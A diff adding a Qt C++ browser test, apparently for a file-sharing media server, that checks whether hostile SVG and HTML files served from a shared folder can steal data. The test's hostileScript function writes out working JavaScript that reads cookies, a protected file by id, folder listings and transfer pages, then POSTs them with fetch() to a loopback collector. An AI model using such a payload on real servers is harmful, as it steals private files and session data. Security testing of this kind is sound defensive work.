@@ -1,0 +1,366 @@
+#include "media/kmediaserver.h"
+#include "network/knetwork.h"
+#include "shares/ksharedfolderme.h"
+#include "shares/kshareditem.h"
+#include "shares/kusershare.h"
+#include "spin.h"
+#include "testapp.h"
+#include "testmainservices.h"
+#include "users/kuserme.h"
+#include "usersfixture.h"
+#include "widgets/webengineasan.h"
+
+#include <QApplication>
+#include <QDir>
+#include <QDomDocument>
+#include <QFile>
+#include <QFileInfo>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTemporaryDir>
+#include <QWebEngineDownloadRequest>
+#include <QWebEnginePage>
+#include <QWebEngineProfile>
+#include <QWebEngineUrlRequestInterceptor>
+#include <QWebEngineView>
+#include <QtTest>
+
+#include <memory>
+
+namespace {
+
+const QString kMe =
+    QStringLiteral("<me><id>1</id><name>Alice</name><address><publicip>203.0.113.5</publicip>"
+                   "<privateip>192.168.1.10</privateip><port>3728</port><key>alice-key</key></address></me>");
+const QByteArray kSecret("the content of a protected file");
+
+// Every address the browser asks for, whoever asks.
+class RequestLog : public QWebEngineUrlRequestInterceptor
+{
+public:
+    void interceptRequest(QWebEngineUrlRequestInfo &info) override
+    {
+        urls << info.requestUrl() << info.firstPartyUrl() << info.initiator();
+    }
+    QList<QUrl> urls;
+};
+
+// A server elsewhere that a hostile script would send what it found to: it keeps every
+// byte that reaches it.
+class Collector : public QTcpServer
+{
+public:
+    Collector()
+    {
+        connect(this, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket *socket = nextPendingConnection()) {
+                socket->setParent(this);
+                connect(socket, &QTcpSocket::readyRead, this, [this, socket] { received += socket->readAll(); });
+                ++callers;
+            }
+        });
+    }
+    QByteArray received;
+    int callers = 0;
+};
+
+// The script of a hostile file: it reports that it runs, its own address and the cookies
+// it sees, then reads my files by id, a protected folder's listing and my transfers, and
+// sends on whatever it got.
+QByteArray hostileScript(quint16 collector, const QList<qint32> &ids)
+{
+    QByteArray list;
+    for (qint32 id : ids)
+        list += QByteArray::number(id) + ',';
+    return "(function () {\n"
+           "var out = 'http://127.0.0.1:"
+        + QByteArray::number(collector)
+        + "/';\n"
+          "function send(what, text) {\n"
+          "  try { fetch(out + what, {method: 'POST', mode: 'no-cors', body: String(text)}); } catch (e) {}\n"
+          "}\n"
+          "send('alive', '1');\n"
+          "send('location', location.href);\n"
+          "send('cookie', document.cookie);\n"
+          "["
+        + list
+        + "].forEach(function (id) {\n"
+          "  ['playobject', 'downloadobject'].forEach(function (route) {\n"
+          "    fetch('/' + route + '/' + id).then(function (r) { return r.text(); })\n"
+          "      .then(function (t) { send(route + id, t); }, function (e) { send('failed' + id, e); });\n"
+          "  });\n"
+          "});\n"
+          "['/browsedirectory/Alice/Private', '/browsesmalltraffic', '/browsetraffic'].forEach(function (u) {\n"
+          "  fetch(u).then(function (r) { return r.text(); }).then(function (t) { send('listing', t); });\n"
+          "});\n"
+          "})();\n";
+}
+
+} // namespace
+
+// A real browser engine against the media server on loopback: a hostile file in a folder
+// available from HTTP, opened as the start page offers it, reads nothing else of mine and
+// learns nothing of the token.
+class tst_KMediaServerBrowser : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void initTestCase();
+    void init();
+    void cleanup();
+    void hostileFilesFromTheStartPage();
+
+private:
+    KSharedFolderMe *shareMine(const QString &name, bool http);
+    bool write(const QString &relative, const QByteArray &bytes);
+    qint32 idOf(const QString &relative) const;
+    QVariant run(const QString &script);
+    // Waits for a script's answer that is not empty, asking again until ms pass.
+    QVariant waitFor(const QString &script, int ms = 10000);
+    // The addresses the browser asked for or showed that hold the token.
+    QStringList addressesWithToken() const;
+
+    std::unique_ptr<QTemporaryDir> mData;
+    std::unique_ptr<QTemporaryDir> mTree;
+    std::unique_ptr<UsersFixture> mFix;
+    std::unique_ptr<TestMainServices> mServices;
+    std::unique_ptr<QTcpServer> mListener;
+    KMediaServer *mMedia = nullptr;
+    std::unique_ptr<QWebEngineProfile> mProfile;
+    std::unique_ptr<QWebEngineView> mView;
+    RequestLog mLog;
+    QList<QUrl> mShown;
+    QList<QUrl> mDownloaded;
+};
+
+void tst_KMediaServerBrowser::initTestCase()
+{
+    TestApp::useProgramSettings();
+}
+
+void tst_KMediaServerBrowser::init()
+{
+    mData = std::make_unique<QTemporaryDir>();
+    mTree = std::make_unique<QTemporaryDir>();
+    QVERIFY(mData->isValid() && mTree->isValid());
+    mFix = std::make_unique<UsersFixture>(kMe, QString(), QStringLiteral("the-session"));
+    mServices = std::make_unique<TestMainServices>(mFix->network());
+    mServices->dataDir = mData->path();
+
+    mListener = std::make_unique<QTcpServer>();
+    QVERIFY(mListener->listen(QHostAddress::LocalHost, 0));
+    mMedia = new KMediaServer(mFix->network(), mListener.get());
+    mMedia->setPort(mListener->serverPort());
+    connect(mListener.get(), &QTcpServer::newConnection, this, [this] {
+        while (QTcpSocket *socket = mListener->nextPendingConnection())
+            mMedia->createClient(socket);
+    });
+
+    mProfile = std::make_unique<QWebEngineProfile>();
+    mProfile->setUrlRequestInterceptor(&mLog);
+    connect(mProfile.get(), &QWebEngineProfile::downloadRequested, this, [this](QWebEngineDownloadRequest *download) {
+        mDownloaded << download->url();
+        download->cancel();
+    });
+    mView = std::make_unique<QWebEngineView>();
+    mView->setPage(new QWebEnginePage(mProfile.get(), mView.get()));
+    connect(mView->page(), &QWebEnginePage::urlChanged, this, [this](const QUrl &url) { mShown << url; });
+    mView->resize(800, 600);
+    mView->show();
+}
+
+void tst_KMediaServerBrowser::cleanup()
+{
+    mView.reset();
+    mProfile.reset();
+    mLog.urls.clear();
+    mShown.clear();
+    mDownloaded.clear();
+    delete mMedia;
+    mMedia = nullptr;
+    mListener.reset();
+    mServices.reset();
+    mFix.reset();
+    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
+    mTree.reset();
+    mData.reset();
+}
+
+bool tst_KMediaServerBrowser::write(const QString &relative, const QByteArray &bytes)
+{
+    const QString path = mTree->filePath(relative);
+    QDir().mkpath(QFileInfo(path).path());
+    QFile file(path);
+    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
+}
+
+KSharedFolderMe *tst_KMediaServerBrowser::shareMine(const QString &name, bool http)
+{
+    const QString source = mTree->filePath(name);
+    QDomDocument doc;
+    doc.setContent(QStringLiteral("<sharedfolder><name>%1</name><source>%2</source><access>1</access>"
+                                  "<forallgroups>1</forallgroups><availablefromhttp>%3</availablefromhttp>"
+                                  "</sharedfolder>")
+                       .arg(name.toHtmlEscaped(), source.toHtmlEscaped())
+                       .arg(http ? 1 : 0));
+    auto *folder = new KSharedFolderMe(doc.documentElement());
+    QSignalSpy read(folder, &KSharedFolderMe::readFinished);
+    if (!read.wait(TestWait::ceiling())) {
+        delete folder;
+        return nullptr;
+    }
+    mFix->network()->me()->share()->addChild(folder);
+    return folder;
+}
+
+qint32 tst_KMediaServerBrowser::idOf(const QString &relative) const
+{
+    const KSharedItem *item = KSharedItem::findByPath(QStringLiteral("\\\\Alice\\") + relative);
+    return item ? item->id() : -1;
+}
+
+QVariant tst_KMediaServerBrowser::run(const QString &script)
+{
+    QVariant result;
+    bool done = false;
+    mView->page()->runJavaScript(script, [&](const QVariant &value) {
+        result = value;
+        done = true;
+    });
+    TestWait::spin([&done] { return done; }, 10000);
+    return result;
+}
+
+QVariant tst_KMediaServerBrowser::waitFor(const QString &script, int ms)
+{
+    QVariant result;
+    TestWait::spin(
+        [&] {
+            result = run(script);
+            return !result.toString().isEmpty();
+        },
+        ms, 50);
+    return result;
+}
+
+QStringList tst_KMediaServerBrowser::addressesWithToken() const
+{
+    QStringList found;
+    const QString token = mMedia->accessToken();
+    for (const QList<QUrl> &urls : {mLog.urls, mShown, mDownloaded}) {
+        for (const QUrl &url : urls) {
+            if (url.toString(QUrl::FullyEncoded).contains(token) || url.toString().contains(token))
+                found << url.toString();
+        }
+    }
+    return found;
+}
+
+void tst_KMediaServerBrowser::hostileFilesFromTheStartPage()
+{
+    Collector collector;
+    QVERIFY(collector.listen(QHostAddress::LocalHost, 0));
+
+    QVERIFY(write(QStringLiteral("Private/secret.txt"), kSecret));
+    QVERIFY(shareMine(QStringLiteral("Private"), false));
+    const qint32 secretId = idOf(QStringLiteral("Private\\secret.txt"));
+    QVERIFY(secretId > 0);
+    // The script knows the protected file's id, and tries those around it.
+    QList<qint32> ids{secretId};
+    for (qint32 id = 0; id < 16; ++id)
+        ids << id;
+    const QByteArray script = hostileScript(collector.serverPort(), ids);
+    const QByteArray svg = "<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"64\" "
+                           "height=\"64\"><rect width=\"64\" height=\"64\" fill=\"red\"/><script><![CDATA[\n"
+        + script + "]]></script></svg>\n";
+    const QByteArray html = "<!DOCTYPE html><html><body><p>Hello</p><script>\n" + script + "</script></body></html>\n";
+    QVERIFY(write(QStringLiteral("Files/notes.txt"), "notes"));
+    QVERIFY(write(QStringLiteral("Files/evil.svg"), svg));
+    QVERIFY(write(QStringLiteral("Files/evil.html"), html));
+    QVERIFY(shareMine(QStringLiteral("Files"), true));
+    const qint32 svgId = idOf(QStringLiteral("Files\\evil.svg"));
+    const qint32 htmlId = idOf(QStringLiteral("Files\\evil.html"));
+    QVERIFY(svgId > 0 && htmlId > 0);
+
+    QWebEnginePage *page = mView->page();
+    QSignalSpy loaded(page, &QWebEnginePage::loadFinished);
+
+    // Signed in through the one-time address, the browser lands on the start page.
+    const QUrl once = mMedia->signInAddress();
+    QVERIFY(once.isValid());
+    page->load(once);
+    QVERIFY(loaded.wait(20000));
+    QCOMPARE(page->url(), QUrl(mMedia->startPageUrl()));
+    // The start page's script sees no cookie: it is HttpOnly.
+    QCOMPARE(run(QStringLiteral("document.cookie")).toString(), QString());
+
+    // My folder available from HTTP, opened as the user would; "Play" as the page builds it.
+    QVERIFY(!waitFor(QStringLiteral("(function(){var a=[].filter.call(document.querySelectorAll('#tl-list a'),"
+                                    "function(x){return x.textContent=='Files';});"
+                                    "if(!a.length)return '';a[0].click();return 'ok';})()"))
+                 .toString()
+                 .isEmpty());
+    const QString linksOf =
+        QStringLiteral("(function(){var r=[].filter.call(document.querySelectorAll('#tl-list tr'),"
+                       "function(x){return x.cells[1].textContent=='%1';});if(!r.length)return '';"
+                       "var out={};[].forEach.call(r[0].querySelectorAll('a'),function(a){out[a.textContent]=a.href;});"
+                       "return JSON.stringify(out);})()");
+    const QVariantMap svgLinks =
+        QJsonDocument::fromJson(waitFor(linksOf.arg(QStringLiteral("evil.svg"))).toString().toUtf8())
+            .object()
+            .toVariantMap();
+    const QVariantMap htmlLinks =
+        QJsonDocument::fromJson(waitFor(linksOf.arg(QStringLiteral("evil.html"))).toString().toUtf8())
+            .object()
+            .toVariantMap();
+    const QUrl play(svgLinks.value(QStringLiteral("Play")).toString());
+    const QUrl htmlDownload(htmlLinks.value(QStringLiteral("Download")).toString());
+    QCOMPARE(play.path(), QStringLiteral("/playobject/%1").arg(svgId));
+    QCOMPARE(htmlDownload.path(), QStringLiteral("/downloadobject/%1").arg(htmlId));
+
+    // Followed, the SVG is saved, not shown: the start page stays.
+    run(QStringLiteral("[].filter.call(document.querySelectorAll('#tl-list a'),function(a){return a.href=='%1';})[0]"
+                       ".click()")
+            .arg(play.toString()));
+    QTRY_VERIFY_WITH_TIMEOUT(mDownloaded.contains(play), 10000);
+    // The HTML file likewise, from its "Download" link and typed in as an address.
+    run(QStringLiteral("location.href='%1'").arg(htmlDownload.toString()));
+    QTRY_VERIFY_WITH_TIMEOUT(mDownloaded.contains(htmlDownload), 10000);
+    QCOMPARE(page->url(), QUrl(mMedia->startPageUrl()));
+
+    // Put inside a page of this origin, as a picture, a frame and an object: none runs.
+    run(QStringLiteral("(function(){var p='%1';"
+                       "var i=document.createElement('img');i.src=p;document.body.appendChild(i);"
+                       "var f=document.createElement('iframe');f.src=p;document.body.appendChild(f);"
+                       "var g=document.createElement('iframe');g.src='%2';document.body.appendChild(g);"
+                       "var o=document.createElement('object');o.data=p;o.type='image/svg+xml';"
+                       "document.body.appendChild(o);})()")
+            .arg(play.path(), htmlDownload.path()));
+    QTest::qWait(1500);
+
+    QVERIFY2(collector.received.isEmpty(), collector.received.constData());
+    QCOMPARE(collector.callers, 0);
+    const QStringList leaked = addressesWithToken();
+    QVERIFY2(leaked.isEmpty(), qPrintable(leaked.join(u' ')));
+    QVERIFY(!page->url().toString().contains(QLatin1String("once=")));
+
+    // The same script, run as a page of this origin, reads the protected file and sends
+    // it on: the silence above is the server's doing, not the script's failing.
+    page->setHtml(QString::fromUtf8(html), QUrl(mMedia->startPageUrl() + QStringLiteral("elsewhere")));
+    QTRY_VERIFY_WITH_TIMEOUT(collector.received.contains(kSecret), 10000);
+}
+
+int main(int argc, char **argv)
+{
+    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
+    QApplication app(argc, argv);
+    tst_KMediaServerBrowser test;
+    QTEST_SET_MAIN_SOURCE_PATH
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_kmediaserverbrowser.moc"
